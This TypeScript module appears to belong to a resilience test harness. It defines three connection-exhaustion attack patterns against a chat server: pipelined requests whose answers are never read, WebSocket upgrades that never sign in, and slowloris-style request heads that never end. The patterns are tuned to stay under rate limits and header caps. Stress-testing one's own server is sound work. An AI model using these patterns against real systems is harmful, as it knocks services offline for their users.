import { burstRestPace, handshakePace } from "./addressPace.mts";
import type { AttackRole } from "./attackRole.mts";
import { heldConnections, oneByteHeaders } from "./heldConnections.mts";

const pipelined = 70;
// About 15 KB of head, under the 16 KiB a server on Node takes by default.
const manyHeaders = 1400;
// A head that never ends is opened again this much later once the server cuts it.
const reopenHeadMs = 250;

const headersOf = (withHeaders: boolean) => (withHeaders ? oneByteHeaders(manyHeaders) : "");

export type UnreadAnswers = { addresses: number; perAddress: number; withHeaders?: boolean; reopens?: boolean };

// Connections that ask for a narrow window, write 70 pipelined REST requests at once and never
// read the answers: each address spends its REST budget on every request before the connection
// opens, so that none of them is refused for its rate. Unless told otherwise, a place the server
// closes is taken again as the budget allows.
export function unreadAnswers({ addresses, perAddress, withHeaders = false, reopens = true }: UnreadAnswers): AttackRole {
  return heldConnections({
    addresses,
    perAddress,
    sends: (host) => `GET /v1/rooms/me HTTP/1.1\r\nHost: ${host}\r\n${headersOf(withHeaders)}\r\n`.repeat(pipelined),
    narrow: true,
    paceOf: burstRestPace,
    cost: pipelined,
    ...(reopens ? { reopenMs: 0 } : {}),
  });
}

// Realtime upgrades that never sign in, opened again as soon as each is cut, inside their
// address's handshakes a minute.
export function unsignedUpgrades(addresses: number, perAddress: number, withHeaders = false): AttackRole {
  return heldConnections({
    addresses,
    perAddress,
    sends: (host) =>
      `GET /socket.io/?EIO=4&transport=websocket HTTP/1.1\r\nHost: ${host}\r\nUpgrade: websocket\r\nConnection: Upgrade\r\n` +
      `Sec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==\r\nSec-WebSocket-Version: 13\r\n${headersOf(withHeaders)}\r\n`,
    paceOf: handshakePace,
    reopenMs: 0,
  });
}

// Request heads of many one-byte headers that never end, opened again as each is cut: no request
// is ever made, so no REST budget is spent.
export function unendedHeads(addresses: number, perAddress: number): AttackRole {
  return heldConnections({
    addresses,
    perAddress,
    sends: (host) => `GET /v1/rooms/me HTTP/1.1\r\nHost: ${host}\r\n${headersOf(true)}`,
    reopenMs: reopenHeadMs,
  });
}
